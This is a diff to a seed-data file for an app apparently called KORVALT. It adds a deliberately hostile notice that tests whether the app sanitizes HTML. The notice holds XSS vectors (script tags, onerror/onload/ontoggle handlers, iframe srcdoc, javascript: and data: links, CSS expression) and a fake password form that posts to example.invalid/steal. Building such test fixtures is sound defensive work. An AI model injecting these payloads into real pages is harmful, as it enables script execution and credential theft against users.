@@ -232,6 +232,17 @@ export function createSeed(now = new Date()) {
   }
   addNotice('anna', 'product', 3, 'Welcome to KORVALT', '<p>Thank you for registering your meter.</p>', false)
   addNotice('anna', 'autosend', 8, 'Monthly report', '<p>Your consumption fell by <b>4 %</b>.</p>', true)
+  // hostile content, as a compromised cloud could send it: nothing of it may run in the app
+  addNotice('anna', 'product', 1, 'Security notice',
+    '<p>Please read <b>carefully</b>.</p>'
+    + '<script>window.__xss = "script"</script>'
+    + '<img src="/uploads/notice/firmware.png" alt="shield" onerror="window.__xss = \'img\'" onload="window.__xss = \'load\'">'
+    + '<svg onload="window.__xss = \'svg\'"><script>window.__xss = "svg script"</script></svg>'
+    + '<iframe srcdoc="<script>parent.__xss = 1</script>"></iframe>'
+    + '<form action="https://example.invalid/steal"><input name="password" placeholder="password"><button>Send</button></form>'
+    + '<p style="background: url(javascript:window.__xss=1); width: expression(alert(1))" onclick="window.__xss = \'click\'">Styled text</p>'
+    + '<p><a href="javascript:window.__xss = \'link\'">Script link</a> <a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">Data link</a></p>'
+    + '<details open ontoggle="window.__xss = \'toggle\'"><summary>More</summary>x</details>', false)
   addNotice('installer', 'product', 2, 'Installer portal', '<p>New commissioning checklist available.</p>', false)
 
   // feedback threads; attachments are served by this server under /uploads/
